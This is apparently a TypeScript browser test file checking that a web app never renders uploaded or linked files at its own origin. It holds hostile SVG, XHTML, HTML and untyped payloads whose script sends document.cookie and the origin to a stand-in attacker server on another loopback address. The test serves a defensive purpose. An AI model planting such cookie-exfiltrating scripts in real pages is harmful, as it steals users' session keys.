// Files that a browser would run as documents must never be shown at the app's origin: a tab of an
// object URL has that origin, and a script there reads the ApiKey cookie and can open the
// credential store. Each hostile file below carries a script that reports to a second server, on
// another loopback address (so it gets no cookie of the app's host), whenever it runs; the files
// are served by that second server and by the reference server itself. None may report, none may
// reach the key, and each non-inert file is saved as application/octet-stream.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { test } from 'node:test';
import type { Download } from 'playwright-core';
import {
  addOpenLinkButtons,
  appFrame,
  connectThroughForm,
  signInInFrame,
  withBrowser,
} from './harness';

const HOSTILE_ADDRESS = '127.0.0.2';

/** A script that tells the hostile server it ran, with the origin and the cookie it could read. */
function beacon(report: string, name: string): string {
  return (
    `fetch('${report}/ran?file=${name}&origin=' + encodeURIComponent(location.origin) +` +
    ` '&cookie=' + encodeURIComponent(document.cookie), { mode: 'no-cors' });`
  );
}

interface Hostile {
  name: string;
  /** null: no content-type header at all. */
  type: string | null;
  body: (report: string) => string;
  /** Whether the type is one the app shows in a tab (the body is hostile all the same). */
  shown: boolean;
}

const svg = (script: string) =>
  `<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${script}]]></script></svg>`;

const HOSTILE: Hostile[] = [
  { name: 'style.xsl', type: 'text/xsl', body: (r) => svg(beacon(r, 'xsl')), shown: false },
  {
    name: 'page.xhtml',
    type: 'application/xhtml+xml',
    body: (r) =>
      `<html xmlns="http://www.w3.org/1999/xhtml"><body><script><![CDATA[${beacon(r, 'xhtml')}]]></script></body></html>`,
    shown: false,
  },
  { name: 'picture.svg', type: 'image/svg+xml', body: (r) => svg(beacon(r, 'svg')), shown: false },
  { name: 'data.xml', type: 'text/xml', body: (r) => svg(beacon(r, 'xml')), shown: false },
  {
    name: 'meta.rdf',
    type: 'application/rdf+xml',
    body: (r) => svg(beacon(r, 'rdf')),
    shown: false,
  },
  {
    name: 'page.html',
    type: 'text/html; charset=utf-8',
    body: (r) => `<script>${beacon(r, 'html')}</script>`,
    shown: false,
  },
  {
    name: 'untyped',
    type: null,
    body: (r) => `<!doctype html><html><script>${beacon(r, 'untyped')}</script></html>`,
    shown: false,
  },
  {
    name: 'report.pdf',
    type: 'application/pdf',
    body: (r) => `<!doctype html><html><script>${beacon(r, 'pdf')}</script></html>`,
    shown: true,
  },
];

interface HostileServer {
  base: string;
  /** Request targets and headers, in order. */
  requests: Array<{ url: string; headers: Record<string, string | string[] | undefined> }>;
  close(): Promise<void>;
}

/** The second server: the hostile files, readable from any origin, and the scripts' report. */
async function startHostileServer(): Promise<HostileServer> {
  const requests: HostileServer['requests'] = [];
  let base = '';
  const server: Server = createServer((req, res) => {
    requests.push({ url: req.url ?? '', headers: req.headers });
    const file = HOSTILE.find((h) => req.url === `/files/${h.name}`);
    const headers: Record<string, string> = { 'access-control-allow-origin': '*' };
    if (!file) {
      res.writeHead(204, headers).end();
      return;
    }
    if (file.type !== null) headers['content-type'] = file.type;
    res.writeHead(200, headers).end(file.body(base));
  });
  await new Promise<void>((resolve) => server.listen(0, HOSTILE_ADDRESS, resolve));
  base = `http://${HOSTILE_ADDRESS}:${(server.address() as AddressInfo).port}`;
  return {
    base,
    requests,
    close: () => {
      server.closeAllConnections();
      return new Promise((resolve) => server.close(() => resolve()));
    },
  };
}

test('hostile files from another server and from the server itself never run at the app origin', async (t) => {
  const hostile = await startHostileServer();
  t.after(() => hostile.close());
  await withBrowser(
    t,
    async ({ page, server, context }) => {
      await connectThroughForm(page, server.url);
      await signInInFrame(page);
      const key = (await context.cookies(server.url)).find((c) => c.name === 'ApiKey')?.value;
      assert.ok(key, 'signed in without a key');

      const cases = HOSTILE.flatMap((file) => [
        { file, link: `${hostile.base}/files/${file.name}` },
        { file, link: `hostile/${file.name}` },
      ]);
      await addOpenLinkButtons(
        page,
        cases.map((c) => c.link),
        'hostile',
      );

      // What became of each file: saved (with the type it was saved under) or shown in a tab.
      const outcomes: string[] = [];
      for (const [i, { link }] of cases.entries()) {
        const saved = page
          .waitForEvent('download', { timeout: 20_000 })
          .then(async (download: Download) => {
            // Saved under the server's name for it (here the last part of its address).
            assert.equal(download.suggestedFilename(), link.slice(link.lastIndexOf('/') + 1));
            const type = await page.evaluate(
              async (url) => (await fetch(url)).headers.get('content-type'),
              download.url(),
            );
            return `saved as ${type}`;
          });
        const shown = context.waitForEvent('page', { timeout: 20_000 }).then(async (tab) => {
          await tab.waitForLoadState().catch(() => undefined);
          return 'shown';
        });
        await appFrame(page).locator(`#hostile-${i}`).click();
        outcomes.push(`${link}: ${await Promise.race([saved, shown])}`);
        saved.catch(() => undefined);
        shown.catch(() => undefined);
        await page.getByTestId('progress-dialog').waitFor({ state: 'detached', timeout: 10_000 });
      }
      // A script that ran reports within moments; give the last ones time to.
      await new Promise((resolve) => setTimeout(resolve, 1_500));

      const reports = hostile.requests.filter((r) => r.url.startsWith('/ran')).map((r) => r.url);
      assert.deepEqual(reports, [], 'a hostile file ran its script at the app origin');
      assert.deepEqual(
        outcomes,
        cases.map(
          ({ file, link }) =>
            `${link}: ${file.shown ? 'shown' : 'saved as application/octet-stream'}`,
        ),
      );
      const sent = JSON.stringify(hostile.requests);
      assert.ok(
        !sent.includes(key) && !sent.includes(encodeURIComponent(key)),
        'the key reached it',
      );
      // Every file was fetched from the second server, and none with the key or a cookie.
      assert.equal(
        hostile.requests.filter((r) => r.url.startsWith('/files/')).length,
        HOSTILE.length,
      );
      assert.ok(hostile.requests.every((r) => !r.headers.apikey && !r.headers.cookie));
    },
    {
      extraRoutes: (app) => {
        app.get<{ Params: { name: string } }>('/hostile/:name', async (request, reply) => {
          const file = HOSTILE.find((h) => h.name === request.params.name);
          if (!file) return reply.code(404).send();
          // A handler of its own: the server would otherwise add a content type to a bare body.
          reply.hijack();
          const headers: Record<string, string> = {};
          if (file.type !== null) headers['content-type'] = file.type;
          reply.raw.writeHead(200, headers).end(file.body(hostile.base));
          return reply;
        });
      },
    },
  );
});
